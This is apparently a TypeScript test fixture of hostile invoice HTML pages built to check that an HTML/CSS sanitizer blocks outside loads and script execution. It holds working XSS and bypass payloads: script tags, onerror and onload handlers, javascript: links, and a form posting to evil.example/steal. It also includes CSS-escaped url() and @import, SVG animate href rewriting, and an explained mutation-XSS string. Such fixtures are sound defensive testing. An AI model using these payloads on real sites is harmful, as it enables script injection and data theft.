// Hostile invoice pages, each a real invoice with one family of tricks added that once got an
// outside address or a script past the cleaning. Every outside address is on evil.example, so a
// test can tell at a glance whether anything of the page reached past the invoice's own host.

export const INVOICE_PAGE = 'https://shop.example.qa/invoice/tok-123';

/**
 * atob returns a string with one character per byte, each with a code from 0 to 255.
 * Uint8Array.from walks that string and charCodeAt(0) turns each character back into its byte.
 * Sending the string through the text helper below instead would corrupt the picture, since UTF-8
 * writes a code of 128 or more as two bytes: 200 would become 195 and 136.
 */
const PIXEL_PNG = Uint8Array.from(
  atob('iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg=='),
  (c) => c.charCodeAt(0),
);

/**
 * Gives the style sheets the same Uint8Array body as the picture, so code that serves
 * INVOICE_FILES has one kind of content to handle. The bytes are UTF-8, so the length counts bytes
 * and not characters: an "é" in a sheet would add two.
 */
const text = (body: string) => new TextEncoder().encode(body);

/** The invoice host's files the pages name. */
export const INVOICE_FILES: Record<string, { type: string; body: Uint8Array }> = {
  'https://shop.example.qa/logo.png': { type: 'image/png', body: PIXEL_PNG },
  'https://shop.example.qa/style.css': {
    type: 'text/css',
    body: text('@import "/more.css"; body { background-image: url(logo.png); }'),
  },
  'https://shop.example.qa/more.css': { type: 'text/css', body: text('h1 { color: rgb(1, 2, 3); }') },
};

/** A small invoice like the shops send, with `head` and `body` markup added. */
export function makeInvoicePage({ head = '', body = '' }: { head?: string; body?: string } = {}): string {
  // Both parts go in as they are, without escaping, because the pages depend on the parser meeting
  // their markup raw. The head part follows the built-in style, so an added rule of equal
  // specificity wins. The body part follows the heading and the table, which are there for added
  // rules to match: rules for h1 and td put their urls on elements of this template, and would
  // match nothing if those were taken out. With both parts empty the plain invoice comes back.
  return `<!DOCTYPE html><html><head><meta charset="utf-8"><title>Invoice 1001</title>
<style>body { font-family: Georgia, serif; padding: 40px; width: 920px } td { padding: 8px }</style>
${head}</head><body>
<h1>Invoice 1001</h1>
<table><tr><td>Rice 5 kg</td><td>2</td><td>QAR 40.00</td></tr><tr><td>Total</td><td></td><td>QAR 80.00</td></tr></table>
${body}</body></html>`;
}

/** The first hostile page, with every plain trick at once. */
export const HOSTILE = `<!DOCTYPE html><html><head>
<meta http-equiv="refresh" content="0; url=https://evil.example/">
<base href="https://evil.example/">
<script>parent.hostileRan = true; fetch('https://shop.example.qa/canary')</script>
<link rel="prefetch" href="https://shop.example.qa/canary?prefetch">
<link rel="stylesheet" href="/style.css">
</head><body onload="parent.hostileRan = true">
<h1 style="background: url('/logo.png')">Invoice 1001</h1>
<img src="/logo.png" srcset="https://evil.example/a.png 2x">
<img src="https://evil.example/pixel.png" onerror="parent.hostileRan = true">
<img src="http://192.168.1.1/router.png">
<a href="javascript:parent.hostileRan = true">pay</a>
<form action="https://evil.example/steal" method="post"><input name="x"><button formaction="https://evil.example/2">Go</button></form>
<iframe src="https://shop.example.qa/canary?frame"></iframe>
<object data="https://evil.example/o"></object>
<svg><image href="/logo.png"></image><script>parent.hostileRan = true</script></svg>
</body></html>`;

/**
 * The order of the tags matters, because two parses of this string differ. In the first, the early
 * closing form tag lets the second form open inside mtext, so style is an HTML element and all
 * that follows it, the img included, is mere text. Written out and parsed again, the second form
 * lies within the first and is dropped, mglyph and style become MathML, and the closing math tag
 * ends them. The img is then a real element with a live onerror, though a look at the first tree
 * finds no img at all.
 */
export const MUTATION_XSS =
  '<form><math><mtext></form><form><mglyph><style></math><img src="https://evil.example/mx.png" onerror="parent.hostileRan = true">';

/** [what the page tries, the page] */
export const HOSTILE_PAGES: ReadonlyArray<readonly [string, string]> = [
  ['every plain trick at once', HOSTILE],
  [
    'a later style attribute after an earlier url() (the regex kept its lastIndex)',
    makeInvoicePage({
      head: '<style>h1 { background: url(https://evil.example/s1.png) } td { background: url(https://evil.example/s2.png) }</style>',
      body:
        '<p style="background: url(https://evil.example/late1.png)">a</p>' +
        '<p style="background-image: url(https://evil.example/late2.png)">b</p>',
    }),
  ],
  [
    'CSS escapes in url(), @import and the address',
    makeInvoicePage({
      head:
        '<style>@\\69mport "https://evil.example/e.css"; h1 { background: \\75 rl(https://evil.example/e1.png) }' +
        ' td { background: u\\rl(https://evil.example/e2.png) } p { background: url(https://evil\\2e example/e3.png) }' +
        ' div { background: url("https://evil.example/\\65 4.png") }</style>',
      body: '<p style="background: \\55 RL(https://evil.example/e5.png)">x</p><div>y</div>',
    }),
  ],
  [
    'image-set() and -webkit-image-set()',
    makeInvoicePage({
      head:
        '<style>h1 { background-image: image-set("https://evil.example/i1.png" 1x, url(https://evil.example/i2.png) 2x) }' +
        ' td { background-image: -webkit-image-set("https://evil.example/i3.png" 1x) }</style>',
      body: '<p style="background-image: image-set(\'https://evil.example/i4.png\' 1x)">x</p>',
    }),
  ],
  [
    '@font-face src',
    makeInvoicePage({
      head:
        '<style>@font-face { font-family: Evil; src: url(https://evil.example/f.woff2) format("woff2"), url("https://evil.example/f.ttf") }' +
        ' body { font-family: Evil, serif }</style>',
    }),
  ],
  [
    'SVG set and animate rewriting href after cleaning',
    makeInvoicePage({
      body:
        '<svg width="40" height="40"><defs><rect id="box" width="10" height="10"/></defs>' +
        '<use href="#box"><set attributeName="href" to="https://evil.example/set.svg#x"/></use>' +
        '<image href="/logo.png" width="10" height="10"><animate attributeName="href" values="https://evil.example/anim.png" dur="1s"/></image>' +
        '<a href="https://evil.example/link"><animateMotion dur="1s" path="M0,0 L10,10"/><text y="20">t</text></a>' +
        '<use href="https://evil.example/use.svg#x"/></svg>',
    }),
  ],
  [
    'presentation attributes holding url()',
    makeInvoicePage({
      body:
        '<svg width="40" height="40"><linearGradient id="g"><stop offset="0" stop-color="red"/></linearGradient>' +
        '<rect width="20" height="20" fill="url(https://evil.example/p.svg#g)" stroke="url(#g)"/>' +
        '<circle r="5" cx="30" cy="30" mask="url(https://evil.example/m.svg#m)" fill="\\75 rl(https://evil.example/q.svg#q)"/>' +
        '<path d="M0 0L5 5" marker-end="url(\'https://evil.example/k.svg#k\')" clip-path="url(https://evil.example/c.svg#c)"/></svg>',
    }),
  ],
  ['mutation XSS through math, form and style', makeInvoicePage({ body: MUTATION_XSS })],
];
